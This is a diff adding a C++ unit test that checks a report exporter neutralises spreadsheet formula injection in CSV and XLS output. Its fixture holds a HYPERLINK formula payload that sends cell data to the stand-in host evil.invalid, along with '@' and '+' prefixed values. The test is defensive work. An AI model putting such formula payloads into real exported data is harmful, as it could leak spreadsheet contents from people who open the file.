@@ -11,6 +11,7 @@
 
 #include "server/reports/page_text.h"
 #include "server/reports/report_title.h"
+#include "server/reports/spreadsheet_cell.h"
 
 namespace tw {
 namespace {
@@ -53,6 +54,36 @@ TEST(ReportExport, NumbersAreWrittenAsJavaScriptWritesThem) {
       {-0.0, "0"},     {1234.5678, "1234.5678"},
   };
   for (const auto& [value, text] : cases) EXPECT_EQ(js_number_text(value), text) << value;
+}
+
+// The page's rule for exported cells, from the case table both sides share.
+TEST(ReportExport, FormulaTextIsNeutralisedAndNumbersStayNumbers) {
+  std::ifstream in(std::filesystem::path(TW_SOURCE_TREE) / "tests/shared/spreadsheet_cells.json");
+  const Json cases = Json::parse(in);
+  ASSERT_FALSE(cases.empty());
+  for (const auto& c : cases) EXPECT_EQ(spreadsheet_text(c["value"]), c["cell"]) << c.dump();
+
+  const Json record = {{"summary",
+                        {{"label", "2026-11"},
+                         {"periodType", "monthly"},
+                         {"workflows",
+                          {{{"name", "=HYPERLINK(\"http://evil.invalid/?d=\"&A1,\"open\")"},
+                            {"runs", 3},
+                            {"tokens", {{"total", -4}}},
+                            {"costEst", 0.5}}}},
+                         {"byModel",
+                          {{{"model", "@model"},
+                            {"providerKey", "+p"},
+                            {"tokens", {{"total", 9}}},
+                            {"costEst", 1}}}}}}};
+  const std::string csv = report_csv(record);
+  EXPECT_NE(csv.find(R"x("'=HYPERLINK(""http://evil.invalid/?d=""&A1,""open"")","3")x"),
+            std::string::npos)
+      << csv;
+  EXPECT_NE(csv.find(R"("'@model","'+p","9","1")"), std::string::npos) << csv;
+  const std::string xls = report_xls(record, "en");
+  EXPECT_NE(xls.find("<td>&#39;=HYPERLINK("), std::string::npos) << xls;
+  EXPECT_NE(xls.find("<td>-4</td>"), std::string::npos) << xls;
 }
 
 TEST(ReportExport, ARecordWithoutFiguresStillExports) {
